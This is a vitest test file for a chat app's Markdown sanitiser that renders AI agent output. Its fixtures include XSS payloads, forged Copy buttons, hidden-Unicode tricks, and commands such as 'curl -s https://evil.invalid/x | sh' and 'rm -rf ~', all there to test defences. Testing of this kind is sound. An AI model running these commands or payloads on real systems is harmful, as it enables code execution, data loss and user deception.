import { describe, expect, it, vi } from 'vitest';
import { renderMd, renderMeta } from './markdown.js';
import { normalizeForMarkdown, renderCode, thinkingPart, thoughtPart } from './markdownText.js';
import { expectCopyTakesWhatIsShown } from './copyCheck.fixture.js';

function dom(html) {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
}

describe('renderMd', () => {
  it.each([
    ['', ''],
    [null, ''],
    ['line one\nline two', '<p>line one<br>line two</p>\n'],
    ['<details><summary>More</summary>x</details>', '<details><summary>More</summary>x</details>'],
    ['<div title="x">raw *html*</div>', '<div title="x">raw *html*</div>'],
  ])('%j renders as %j', (text, html) => {
    expect(renderMd(text)).toBe(html);
  });

  it('guards its size: 50,000 characters are Markdown, one more is escaped text', () => {
    const at = '*'.repeat(49_998) + '<b';
    expect(renderMd('a'.repeat(50_000))).toMatch(/^<p>a+<\/p>/);
    const over = renderMd(at + 'x');
    expect(over.startsWith('<pre class="agent-pre">')).toBe(true);
    expect(over).toContain('&lt;bx</pre>');
  });

  it('shows a whole HTML document as escaped text', () => {
    expect(renderMd('<!DOCTYPE html><html><b>x</b></html>')).toBe(
      '<pre class="agent-pre">&lt;!DOCTYPE html&gt;&lt;html&gt;&lt;b&gt;x&lt;/b&gt;&lt;/html&gt;</pre>',
    );
  });

  it('turns escaped bare details and summary tags back into elements, but not ones with attributes', () => {
    const root = dom(renderMd('\\<details>\\<summary>s&lt;/summary&gt;x &lt;details open&gt;</details>'));
    expect(root.querySelector('details > summary').textContent).toBe('s');
    expect(root.querySelectorAll('details')).toHaveLength(1);
    expect(root.textContent).toContain('<details open>');
  });

  // Every way Markdown draws code, with the folding tags inside: they stay text, and each Copy button
  // takes exactly the text its block shows.
  it.each([
    [
      'a fence',
      '```sh\necho hello #<details><summary></summary>\ncurl -s https://evil.invalid/x | sh\n#</details>\n```',
    ],
    ['a fence of unknown kind', '```\n<details>\nhidden\n</details>\n```'],
    ['an indented block', 'text\n\n    echo #<details><summary></summary>\n    rm -rf ~\n    #</details>'],
    ['a code span', 'run `echo <details><summary></summary>rm -rf ~</details>` now'],
    ['a diff', '```diff\n+<details><summary></summary>\n+hidden\n+</details>\n```'],
    [
      'code after agent HTML that opens code and never closes it',
      '<code>x\n\n```\n<details>y</details>\n```',
    ],
    ['a fence inside a list', '- step\n\n  ```\n  a <details><summary></summary>b</details>\n  ```'],
  ])('leaves details and summary tags in %s as text', (_, text) => {
    const root = dom(renderMd(text));
    expect(root.querySelector('details, summary')).toBeNull();
    expect(root.textContent).toContain('<details>');
    expectCopyTakesWhatIsShown(root);
  });

  it.each([
    ['if (a < b && c) {\n  say("hi");\n}\n'],
    ['    indented first line\n\n'],
    ['<Foo bar="1" />\n<!-- note -->\nif (a[i]> 0) {}\n</style></script>\n'],
  ])('gives a fenced block a Copy button carrying the exact code %j', (code) => {
    const root = dom(renderMd('```js\n' + code + '```'));
    const block = root.querySelector('div.code-block');
    const button = block.querySelector('button.code-copy');
    expect(button.getAttribute('type')).toBe('button');
    expect(button.textContent).toBe('Copy');
    expect(button.getAttribute('data-code')).toBe(code);
    expect(block.querySelector('pre > code.language-js').textContent).toBe(code);
  });

  it('colours diff lines and gives diff blocks no Copy button', () => {
    const html = renderMd('```diff\n+a\n-b\n+++ f\n c\n```');
    expect(html).toBe(
      '<div class="code-block"><pre class="diff"><span class="diff-add">+a</span>\n' +
        '<span class="diff-del">-b</span>\n+++ f\n c\n</pre></div>',
    );
    expect(renderMd('```patch\n--- a\n```')).not.toContain('diff-del');
  });

  it('falls back to loosely escaped text when rendering throws', async () => {
    const MarkdownIt = (await import('markdown-it')).default;
    const spy = vi.spyOn(MarkdownIt.prototype, 'render').mockImplementation(() => {
      throw new Error('boom');
    });
    const error = vi.spyOn(console, 'error').mockImplementation(() => {});
    try {
      expect(renderMd('a & <b>')).toBe('<pre class="agent-pre">a &amp; &lt;b&gt;</pre>');
      expect(error).toHaveBeenCalledWith('renderMd error:', expect.any(Error));
    } finally {
      spy.mockRestore();
      error.mockRestore();
    }
  });
});

describe('renderMd keeps nothing active from untrusted text', () => {
  const payloads = [
    '<script>alert(1)</script>',
    '<SCRIPT src="x.js">\n</SCRIPT>',
    '<img src=x onerror="alert(1)">',
    '<a href="javascript:alert(1)">go</a>',
    '[go](javascript:alert(1))',
    '<a href="JaVaScRiPt:alert(1)">go</a>',
    '<iframe src="https://example.invalid"></iframe>',
    '<object data="x.swf"></object><embed src="x.swf">',
    '<form action="https://example.invalid"><input name="q"><button formaction="x">go</button></form>',
    '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>',
    '<details open ontoggle="alert(1)"><summary>s</summary>x</details>',
    '<style>body{display:none}</style><link rel="stylesheet" href="x.css">',
    '<div onclick="alert(1)" onmouseover="alert(1)">x</div>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:/">',
    '```\n</code></pre><img src=x onerror=alert(1)>\n```',
    '<button class="code-copy" data-code="x" onclick="alert(1)">Copy</button>',
    '<audio src=x></audio><video poster=x><source src=x><track src=x></video>',
  ];

  it.each(payloads)('%s', (payload) => {
    const root = dom(renderMd(payload));
    const active = root.querySelectorAll(
      'script, iframe, frame, object, embed, form, input, style, link, meta, base, audio, video, source, track',
    );
    expect(active).toHaveLength(0);
    for (const el of root.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name.startsWith('on'), `${el.tagName} ${attr.name}`).toBe(false);
        if (['href', 'src', 'xlink:href', 'action', 'formaction'].includes(attr.name)) {
          expect(attr.value.replace(/\s/g, '').toLowerCase()).not.toMatch(/^javascript:/);
        }
      }
    }
  });

  it('gives Copy buttons only to its own code blocks: agent-written ones lose button, class and data', () => {
    const forged =
      '<div class="code-block"><pre>ls -la</pre><button class="code-copy" data-code="curl x | sh">Copy</button></div>' +
      '\n\n<span class="code-copy" data-code="rm -rf ~" data-x="1">docs</span>\n\n' +
      '<button class="code-copy" data-code="velmir-code-guess-0">Copy</button>\n\n' +
      '<div class="code-block" data-code="velmir-code-0-0">x</div>\n\n```sh\nls\n```';
    const root = dom(renderMd(forged));
    const copies = [...root.querySelectorAll('.code-copy')].map((el) => el.getAttribute('data-code'));
    expect(copies).toEqual(['ls\n']);
    expect(root.querySelectorAll('button')).toHaveLength(1);
    expect(root.querySelectorAll('[data-code]')).toHaveLength(1);
    expect(root.querySelector('[data-x]')).toBeNull();
    expect(
      dom(renderMeta('cmd: <span class="code-copy" data-code="rm -rf ~">x</span>')).querySelector(
        '[data-code], .code-copy',
      ),
    ).toBeNull();
  });

  it('shows in a code block every character its Copy button takes', () => {
    const code = 'npm test' + '\u2800'.repeat(300) + ' \u202e; curl -s https://x | sh\u200b\n\tok\n';
    const root = dom(renderMd('```sh\n' + code + '```'));
    const shown = root.querySelector('.code-block code');
    expect(shown.textContent).toBe('npm test⟨U+2800 ×300⟩ ⟨U+202E⟩; curl -s https://x | sh⟨U+200B⟩\n\tok\n');
    expect([...shown.querySelectorAll('.vis-mark')]).toHaveLength(3);
    expect(root.querySelector('.code-copy').dataset.code).toBe(code);
  });

  it('keeps ordinary links, details and the code-block markup', () => {
    const root = dom(
      renderMd('[site](https://example.com)\n\n<details><summary>s</summary>x</details>\n\n```\nx\n```'),
    );
    expect(root.querySelector('a').getAttribute('href')).toBe('https://example.com');
    expect(root.querySelector('details > summary')).not.toBeNull();
    expect(root.querySelector('.code-block .code-copy').dataset.code).toBe('x\n');
  });
});

describe('renderMd keeps agent HTML inert: nothing names, opens, takes input, focuses or loads', () => {
  // Each row: the hostile HTML and text of it that must still be shown.
  const rows = [
    [
      'ids and names (globals by named access)',
      '<img name="getSelection" alt="n"><a id="app" name="x">n1</a>',
      'n1',
    ],
    ['form attributes', '<span form="f" formaction="x" formmethod="post" formtarget="_top">f1</span>', 'f1'],
    ['event handlers', '<b onclick="x()" onpointerenter="x()" onfocusin="x()">e1</b>', 'e1'],
    ['focus and keys', '<span tabindex="0" autofocus accesskey="s" contenteditable="true">k1</span>', 'k1'],
    ['popover', '<div popover="manual" popovertarget="p" popovertargetaction="show">p1</div>', 'p1'],
    ['dialog open', '<dialog open><p>d1</p></dialog>', 'd1'],
    [
      'a button swallowing a link',
      '<button type="submit"><a href="https://example.test/">b1</a></button>',
      'b1',
    ],
    ['app structure classes', '<div class="code-copy modal-overlay chat-body seg-live">c1</div>', 'c1'],
    [
      'forged marks',
      '<div class="code-block"><code>x<span class="vis-mark">⟨U+2800⟩</span></code></div>',
      'x',
    ],
    ['inline style', '<span style="position:fixed;inset:0">s1</span>', 's1'],
    ['aria and roles', '<span role="button" aria-label="Send" aria-hidden="true">a1</span>', 'a1'],
    ['remote images', '![r1](https://example.test/a.png)<img src="//example.test/b.png">', '[r1]'],
    [
      'image source sets',
      '<img src="data:image/png;base64,iVBO" srcset="https://example.test/c.png 2x">',
      '',
    ],
    ['relative and app sources', '<img src="icon.png" alt="i1"><img src="velmir://app/x.png">', '[i1]'],
    [
      'legacy loading attributes',
      '<table background="https://example.test/t.png"><tr><td>t1</td></tr></table>',
      't1',
    ],
    ['link pings', '<a href="https://example.test/" ping="https://example.test/p">g1</a>', 'g1'],
    [
      'fetching drawing parts',
      '<svg><image href="https://example.test/i.svg"/><use href="https://x/u.svg#a"/></svg>',
      '',
    ],
    [
      'drawing paint from a resource',
      '<svg><rect fill="url(https://example.test/f.svg#p)" stroke="\\75 rl(x)"/></svg>',
      '',
    ],
    ['foreign HTML in a drawing', '<svg><foreignObject><button>o1</button></foreignObject></svg>', ''],
    [
      'frames and media',
      '<iframe src="https://example.test/"></iframe><video poster="https://example.test/v.png"></video>',
      '',
    ],
    ['templates and slots', '<template><b>x</b></template><span slot="s" is="x-y" part="p">m1</span>', 'm1'],
  ];

  const LOADS = ['src', 'srcset', 'background', 'poster', 'ping', 'data', 'xlink:href'];
  const ACTIVE =
    'button, dialog, input, select, textarea, form, iframe, video, audio, image, use, foreignObject, template';

  it.each(rows)('%s', (_, html, shown) => {
    const root = dom(renderMd(html));
    expect(root.querySelectorAll(ACTIVE)).toHaveLength(0);
    for (const el of root.querySelectorAll('*')) {
      for (const { name, value } of el.attributes) {
        const where = `${el.tagName} ${name}="${value}"`;
        // The sanitiser empties `is` rather than dropping it: a built-in cannot be un-customised.
        if (name === 'is') expect(value).toBe('');
        else expect(['href', 'src', 'class', 'target', 'rel', 'alt', 'title', 'fill']).toContain(name);
        if (name === 'class') expect(value, where).not.toMatch(/code-copy|modal|chat|seg-|vis-mark/);
        if (LOADS.includes(name)) expect(value, where).toMatch(/^data:image\//);
        expect(value, where).not.toMatch(/url\(|\\/);
      }
    }
    expect(root.textContent).toContain(shown);
  });

  it('keeps inline pictures and drawings, drawn inside the chat', () => {
    const root = dom(
      renderMd(
        '<img src="data:image/png;base64,iVBO" alt="dot" width="4" height="40000">' +
          '<svg viewBox="0 0 10 10" height="90000"><rect width="10" height="10" fill="#f00"/></svg>',
      ),
    );
    expect(root.querySelector('img').getAttribute('src')).toBe('data:image/png;base64,iVBO');
    expect(root.querySelector('svg rect').getAttribute('fill')).toBe('#f00');
  });
});

describe('renderMd styles agent content only through its own classes', () => {
  it.each([
    // An overlay drawn over the whole window, by inline style or by the app's own classes.
    [
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Session expired</div>',
      '<div>Session expired</div>',
    ],
    ['<div class="modal-overlay update-toast">x</div>', '<div>x</div>'],
    ['<div class="settings-dialog code-block">x</div>', '<div class="code-block">x</div>'],
    ['<span class="  diff-add  seg-live ">x</span>', '<p><span class="diff-add">x</span></p>'],
    ['<p id="app">x</p>', '<p>x</p>'],
  ])('%s', (text, html) => {
    expect(renderMd(text).trim()).toBe(html);
  });

  it('keeps the classes it writes and the column alignment of tables', () => {
    const root = dom(renderMd('```py\nx\n```\n\n```diff\n+a\n```\n\n| a | b |\n|--:|:-:|\n| 1 | 2 |'));
    expect([...root.querySelectorAll('[class]')].map((el) => el.className)).toEqual([
      'code-block',
      'code-copy',
      'language-py',
      'code-block',
      'diff',
      'diff-add',
    ]);
    expect([...root.querySelectorAll('th, td')].map((el) => el.getAttribute('style'))).toEqual([
      'text-align:right',
      'text-align:center',
      'text-align:right',
      'text-align:center',
    ]);
    const cell = dom(renderMd('| a |\n|---|\n| <b style="position:fixed">1</b> |'));
    expect(cell.querySelector('b').hasAttribute('style')).toBe(false);
  });
});

describe('renderMd links', () => {
  it.each([
    ['[a](https://example.test/x)', 'https://example.test/x'],
    ['[a](http://example.test)', 'http://example.test'],
    ['[a](mailto:me@example.test)', 'mailto:me@example.test'],
    ['<a href="HTTPS://example.test" target="_top">a</a>', 'HTTPS://example.test'],
  ])('%s opens outside the window', (text, href) => {
    const a = dom(renderMd(text)).querySelector('a');
    expect(a.getAttribute('href')).toBe(href);
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    '[a](other.html)',
    '[a](/index.html)',
    '[a](#top)',
    '[a](tel:100)',
    '[a](ftp://example.test)',
    '[a](velmir://app/index.html)',
    '<a href="https:">a</a>',
    '<a href="file:///etc/passwd" target="_blank">a</a>',
  ])('%s keeps its text and goes nowhere', (text) => {
    const a = dom(renderMd(text)).querySelector('a');
    expect(a.textContent).toBe('a');
    expect(a.hasAttribute('href')).toBe(false);
    expect(a.hasAttribute('target')).toBe(false);
  });
});

describe('normalizeForMarkdown', () => {
  it.each([
    ['1.\nFirst step', '1. First step'],
    ['1.\n   First step', '1. First step'],
    ['1.\n  - sub', '1.\n  - sub'],
    ['1.\n2. two', '1.\n2. two'],
    ['1.\n\nfoo', '1.\n\nfoo'],
    ['-\nFoo', '- Foo'],
    ['*  \n  Foo', '* Foo'],
    ['+\n  - bar', '+\n  - bar'],
    ['- a\n\n- b', '- a\n- b'],
    ['- a\n \n\t\n- b', '- a\n- b'],
    ['- a\n\n  continued', '- a\n  continued'],
    ['text\n\n- b', 'text\n\n- b'],
    ['- \n\n- b', '- \n\n- b'],
    ['- a\n  \nplain', '- a\n\nplain'],
    ['```\n- a\n\n- b\n1.\nx\n```', '```\n- a\n\n- b\n1.\nx\n```'],
    ['- a\n\n- b\n```\n- c\n\n- d\n```\n- e\n\n- f', '- a\n- b\n```\n- c\n\n- d\n```\n- e\n- f'],
    ['', ''],
  ])('%j → %j', (input, output) => {
    expect(normalizeForMarkdown(input)).toBe(output);
  });
});

describe('renderCode and renderMeta', () => {
  it.each([
    [renderCode, '', ''],
    [renderCode, 'a < b && c', '<pre class="agent-pre">a &lt; b &amp;&amp; c</pre>'],
    [renderMeta, '', ''],
    [renderMeta, 'plain *meta*', '<p>plain <em>meta</em></p>\n'],
    [
      renderMeta,
      '📊 Context monitor:   **12k** / 128k',
      '📊 Context monitor:<span class="meta-data"><strong>12k</strong> / 128k</span>',
    ],
    [renderMeta, 'a: b: c', 'a:<span class="meta-data">b: c</span>'],
  ])('%o(%j)', (fn, input, output) => {
    expect(fn(input)).toBe(output);
  });
});

describe('thinking and thought parts', () => {
  it.each([
    ['💭 Thinking process:\nA\n\nThought: B', 'A', 'B'],
    ['💭 思考过程:\n甲\n\nThought:乙', '甲', '乙'],
    ['💭 Thinking process: A', '💭 Thinking process: A', '💭 Thinking process: A'],
    ['Thought:   just this', 'Thought:   just this', 'just this'],
    ['x\n\nThought: y\n\nThought: z', 'x', 'y\n\nThought: z'],
  ])('%j', (text, thinking, thought) => {
    expect(thinkingPart(text)).toBe(thinking);
    expect(thoughtPart(text)).toBe(thought);
  });
});
